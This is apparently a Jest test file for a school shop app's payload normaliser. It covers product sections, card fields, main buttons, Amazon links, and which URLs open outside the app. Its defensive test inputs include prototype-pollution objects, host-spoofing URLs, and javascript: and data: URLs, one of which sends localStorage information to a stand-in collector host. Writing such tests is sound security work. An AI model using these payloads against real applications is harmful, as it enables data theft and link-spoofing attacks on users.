import {
  amazonLinks,
  imageFor,
  opensOutside,
  primaryUrl,
  shopAddressFromPayload,
  shopConfigFromPayload,
  type ShopItem,
  type ShopLink,
} from '@/normalise/shop';
import type { JsonValue } from '@/normalise/values';

import { json } from './fixtures';

/** A product with nothing to show but its place. */
function blank(fields: Partial<ShopItem> = {}): ShopItem {
  return {
    key: '::0',
    typeLabel: '',
    title: '',
    description: '',
    image: '',
    amazonLinks: [],
    preview: null,
    readMore: null,
    primary: null,
    ...fields,
  };
}

const inside = (url: string): ShopLink => ({ url, opensOutside: false });
const outside = (url: string): ShopLink => ({ url, opensOutside: true });

/** The one product of a shop that lists it alone. */
function onlyItem(item: JsonValue): ShopItem | undefined {
  return shopConfigFromPayload({ books: [item] }).sections[0]?.items[0];
}

/** Section keys and titles, and the titles of their products. */
function outline(payload: JsonValue): [string, string, string[]][] {
  return shopConfigFromPayload(payload).sections.map((section) => [
    section.key,
    section.title,
    section.items.map((item) => item.title),
  ]);
}

describe('the sections', () => {
  test.each<[string, JsonValue, [string, string, string[]][]]>([
    [
      "the server's own, in its order, less those without products, also beside the separate lists",
      json(`{"sections":[{"key":"courses","title":"Vessars","items":[{"title":"Foundations"}]},
        {"key":"gift","title":"Gift cards","items":[]},{"key":"odd","title":"Odd","items":"none"},
        {"key":"books","title":"Books","items":[{"title":"Workbook"}]}],"bundles":[{"title":"Path"}]}`),
      [
        ['courses:0', 'Vessars', ['Foundations']],
        ['books:3', 'Books', ['Workbook']],
      ],
    ],
    [
      'two sections with one key, or none, told apart by place',
      json('{"sections":[{"key":"a","items":[{"title":"A"}]},{"key":"a","items":[{"title":"B"}]},{"items":[{"title":"C"}]}]}'),
      [
        ['a:0', '', ['A']],
        ['a:1', '', ['B']],
        [':2', '', ['C']],
      ],
    ],
    [
      'a server list whose only section is empty shows nothing, whatever else is listed',
      json('{"sections":[{"key":"a","title":"A","items":[]}],"bundles":[{"title":"Path"}]}'),
      [],
    ],
    [
      'an empty section list gives way to the separate lists',
      json('{"sections":[],"books":[{"title":"Field Notes"}]}'),
      [['books', 'Books', ['Field Notes']]],
    ],
    [
      'the separate lists as Bundles, Courses, Books, whatever order their keys come in',
      json('{"books":[{"title":"Workbook"}],"courses":[{"title":"Foundations"}],"bundles":[{"title":"Path"}]}'),
      [
        ['bundles', 'Bundles', ['Path']],
        ['courses', 'Courses', ['Foundations']],
        ['books', 'Books', ['Workbook']],
      ],
    ],
    [
      'lists that are empty, objects or texts are no groups',
      json('{"bundles":[],"courses":{"0":{"title":"A"}},"books":"Workbook"}'),
      [],
    ],
    ['a section list that is an object', json('{"sections":{"0":{"items":[{"title":"A"}]}}}'), []],
    [
      'sections that are no objects, and a title that is no text',
      json('{"sections":["Books",null,{"title":7,"items":[{"title":"A"}]}]}'),
      [[':2', '7', ['A']]],
    ],
    ['lists only inherited', json('{"__proto__":{"sections":[{"items":[{"title":"A"}]}],"books":[{"title":"B"}]}}'), []],
    ['a section whose products are only inherited', json('{"sections":[{"key":"a","__proto__":{"items":[{"title":"A"}]}}]}'), []],
    ['an answer that is a list', json('[{"title":"A"}]'), []],
    ['an answer that is a text', 'books', []],
    ['no answer', undefined, []],
  ])('%s', (_label, payload, expected) => {
    expect(outline(payload)).toEqual(expected);
  });
});

describe('the full web shop address', () => {
  test.each<[string, JsonValue, string]>([
    ['an address', json('{"url":"https://school.example/shop/"}'), 'https://school.example/shop/'],
    ['an empty text', json('{"url":""}'), ''],
    ['a number, as text', json('{"url":12}'), '12'],
    ['a value that is not truthy', json('{"url":0}'), ''],
    ['an address only inherited', json('{"__proto__":{"url":"https://evil.example/"}}'), ''],
    ['a text for an answer', 'https://school.example/shop/', ''],
  ])('%s', (_label, payload, expected) => {
    expect(shopAddressFromPayload(payload)).toBe(expected);
    expect(shopConfigFromPayload(payload).url).toBe(expected);
  });
});

describe('a product', () => {
  test('carries everything its card draws, read once', () => {
    expect(
      onlyItem(
        json(`{"id":211,"type":"book","title":"Field Notes","description":"The faculty notes.","image":"",
          "cover_url":"https://school.example/covers/notes.png","preview_url":"https://school.example/preview/",
          "read_more_url":"https://school.example/notes/","checkout_url":"https://school.example/checkout/?add-to-cart=211",
          "amazon_links":[{"key":"uk","flag":"🇬🇧","label":"Amazon UK","url":"https://www.amazon.co.uk/dp/1"},
          {"key":"us","flag":"🇺🇸","url":"https://www.amazon.com/dp/1"}]}`),
      ),
    ).toEqual({
      key: 'book:211:0',
      typeLabel: 'BOOK',
      title: 'Field Notes',
      description: 'The faculty notes.',
      image: 'https://school.example/covers/notes.png',
      amazonLinks: [
        { key: 'uk#0', label: '🇬🇧 Amazon UK', name: 'Amazon UK', ...outside('https://www.amazon.co.uk/dp/1') },
        { key: 'us#1', label: '🇺🇸 Amazon', name: 'Amazon', ...outside('https://www.amazon.com/dp/1') },
      ],
      preview: inside('https://school.example/preview/'),
      readMore: inside('https://school.example/notes/'),
      primary: { label: 'READ / BUY', owned: false, ...inside('https://school.example/checkout/?add-to-cart=211') },
    });
  });

  test.each<[string, JsonValue, ShopItem]>([
    ['an empty object', {}, blank()],
    ['a text', 'Field Notes', blank()],
    ['null', null, blank()],
    ['a list', json('[{"title":"A"}]'), blank()],
    [
      'fields only inherited, and "constructor"',
      json('{"__proto__":{"title":"Eve","checkout_url":"https://evil.example/","owned":true},"constructor":"x"}'),
      blank(),
    ],
    [
      'loose values read as text: a number type, a list description, a title that is true',
      json('{"id":7,"type":12,"title":true,"description":["a","b"]}'),
      blank({ key: '12:7:0', typeLabel: '12', title: 'true', description: 'a,b' }),
    ],
    [
      'values that are not truthy read as nothing',
      json('{"id":0,"type":"","title":0,"description":null,"image":0,"cover_url":false,"preview_url":0}'),
      blank(),
    ],
    ['a text where the Amazon list belongs', json('{"amazon_links":"https://www.amazon.com/dp/1"}'), blank()],
    [
      'an object keyed like a list where the Amazon list belongs',
      json('{"amazon_links":{"0":{"url":"https://www.amazon.com/dp/1"}}}'),
      blank(),
    ],
    [
      'Amazon entries that are no objects, or whose address is only inherited',
      json('{"amazon_links":["https://www.amazon.com/dp/1",null,{"__proto__":{"url":"https://www.amazon.com/dp/2"}}]}'),
      blank(),
    ],
  ])('%s has nothing to show', (_label, item, expected) => {
    expect(onlyItem(item)).toEqual(expected);
  });

  test('products with one type and id, or none, are told apart by place', () => {
    const [section] = shopConfigFromPayload(json('{"books":[{"id":5,"type":"book"},{"id":5,"type":"book"},{}]}')).sections;
    expect(section?.items.map((item) => item.key)).toEqual(['book:5:0', 'book:5:1', '::2']);
  });
});

describe('the main button', () => {
  test.each<[string, JsonValue, string, string]>([
    [
      'owned, with its own page and a checkout',
      json('{"owned":true,"read_more_url":"https://s.example/own","checkout_url":"https://s.example/buy"}'),
      'IN YOUR LIBRARY',
      'https://s.example/own',
    ],
    [
      'owned, with only a checkout',
      json('{"owned":1,"checkout_url":"https://s.example/buy"}'),
      'IN YOUR LIBRARY',
      'https://s.example/buy',
    ],
    [
      "not owned: the server's label as delivered, and the checkout before the product's page",
      json(
        '{"owned":false,"cta_label":"Enrol in the bundle","read_more_url":"https://s.example/own","checkout_url":"https://s.example/buy"}',
      ),
      'Enrol in the bundle',
      'https://s.example/buy',
    ],
    [
      'a "Book" with a capital, sold by purchase address',
      json('{"type":"Book","purchase_url":"https://s.example/purchase"}'),
      'ENROL',
      'https://s.example/purchase',
    ],
    [
      'a "book" with a sample before its page',
      json('{"type":"book","pdf_url":"https://s.example/sample.pdf","read_more_url":"https://s.example/own"}'),
      'READ / BUY',
      'https://s.example/sample.pdf',
    ],
    ['no type, only a page of its own', json('{"read_more_url":"https://s.example/own"}'), 'ENROL', 'https://s.example/own'],
    [
      'the first Amazon entry as its last resort',
      json('{"amazon_links":[{"url":"https://pay.example/a"},{"url":"https://pay.example/b"}]}'),
      'ENROL',
      'https://pay.example/a',
    ],
    ['an address that is a number, as text', json('{"checkout_url":42}'), 'ENROL', '42'],
  ])('%s: %p leading to %p', (_label, item, label, url) => {
    expect(primaryUrl(item)).toBe(url);
    expect(onlyItem(item)?.primary).toMatchObject({ label, url });
  });

  test('a product whose first Amazon entry lost its address has an Amazon button and no main button', () => {
    const item = json('{"amazon_links":[{"key":"uk","label":"Amazon UK"},{"flag":"🇺🇸","url":"https://www.amazon.com/dp/2"}]}');
    expect(primaryUrl(item)).toBe('');
    expect(onlyItem(item)).toEqual(
      blank({ amazonLinks: [{ key: '#0', label: '🇺🇸 Amazon', name: 'Amazon', ...outside('https://www.amazon.com/dp/2') }] }),
    );
  });
});

describe('the Amazon entries', () => {
  test.each<[string, JsonValue, [string, string, string][]]>([
    [
      'a flag without a label: the flag is shown, not named',
      json('[{"flag":"🇩🇪","url":"https://www.amazon.de/dp/3"}]'),
      [['#0', '🇩🇪 Amazon', 'Amazon']],
    ],
    [
      'a label without a flag',
      json('[{"key":"fr","label":"Amazon FR","url":"https://www.amazon.fr/dp/3"}]'),
      [['fr#0', 'Amazon FR', 'Amazon FR']],
    ],
    [
      'repeats, and a label standing in for a missing key',
      json('[{"label":"Amazon UK","url":"https://a.example/1"},{"label":"Amazon UK","url":"https://a.example/1"}]'),
      [
        ['Amazon UK#0', 'Amazon UK', 'Amazon UK'],
        ['Amazon UK#1', 'Amazon UK', 'Amazon UK'],
      ],
    ],
    [
      'places counted among the entries shown',
      json('[{"key":"a"},{"key":"b","url":"https://a.example/2"},{"url":0},{"key":"c","url":"https://a.example/3"}]'),
      [
        ['b#0', 'Amazon', 'Amazon'],
        ['c#1', 'Amazon', 'Amazon'],
      ],
    ],
  ])('%s', (_label, links, expected) => {
    expect(amazonLinks({ amazon_links: links }).map((link) => [link.key, link.label, link.name])).toEqual(expected);
  });
});

describe('the picture', () => {
  test.each<[string, JsonValue, string]>([
    ['its image', json('{"image":"https://s.example/a.png","cover_url":"https://s.example/b.png"}'), 'https://s.example/a.png'],
    ['its cover when the image is empty', json('{"image":"","cover_url":"https://s.example/b.png"}'), 'https://s.example/b.png'],
    ['none', json('{"image":0,"cover_url":null}'), ''],
    ['one only inherited', json('{"__proto__":{"image":"https://evil.example/a.png"}}'), ''],
  ])('%s', (_label, item, expected) => {
    expect(imageFor(item)).toBe(expected);
  });
});

describe('a card address opens outside the app', () => {
  test.each([
    ['a page on Amazon UK', 'https://www.amazon.co.uk/dp/B0SOLVANE1'],
    ['Amazon in Germany over http', 'http://amazon.de/dp/3'],
    ['Amazon in Australia', 'https://www.amazon.com.au/dp/4'],
    ['one of Amazon’s own sub-domains', 'https://smile.amazon.com/dp/5'],
    ['Amazon’s short links, in capitals', 'HTTPS://AMZN.EU/d/X1'],
    ['Amazon’s short links', 'https://amzn.to/3xyz'],
    ['an Amazon page with spaces around it', '  https://www.amazon.com/dp/6 '],
    ['mail, in capitals', 'MAILTO:shop@school.example'],
    ['a telephone number', 'tel:+441234567890'],
    // Not web pages: the system's door refuses them, so they open nothing at all.
    ['a script that names Amazon', 'javascript:fetch("https://collector.example/"+localStorage.length)//amazon.co.uk'],
    ['a script with Amazon as its host', 'javascript://www.amazon.co.uk/%0afetch(1)'],
    ['a script in capitals after spaces', '  JAVASCRIPT:alert(1)'],
    ['a data document that names Amazon', 'data:text/html,<a href="https://amazon.com">amazon.com</a>'],
    ['an Android intent', 'intent://www.amazon.co.uk/#Intent;scheme=https;end'],
    ['no address at all', 'amazon.co.uk'],
  ])('when it is %s', (_label, url) => {
    expect(opensOutside(url)).toBe(true);
  });
});

describe('a card address opens in the checkout view', () => {
  test.each([
    ['another host with Amazon in its path', 'https://evil.example/amazon.co.uk/'],
    ['another host with Amazon in its query', 'https://evil.example/?next=https://www.amazon.com/'],
    ['another host with Amazon as a user name', 'https://www.amazon.com@evil.example/'],
    ['a host that starts with Amazon’s name', 'https://amazon.evil.example/'],
    ['a host that dresses up as Amazon', 'https://www.amazon.co.uk.evil.example/'],
    ['a host whose name only contains Amazon', 'https://notamazon.com/'],
    ['the school’s checkout', 'https://school.example/checkout/?add-to-cart=201'],
    ['a payment provider', 'https://pay.example/checkout/7'],
    ['mail written inside a page address', 'https://evil.example/mailto:shop@school.example'],
  ])('when it is %s', (_label, url) => {
    expect(opensOutside(url)).toBe(false);
  });
});
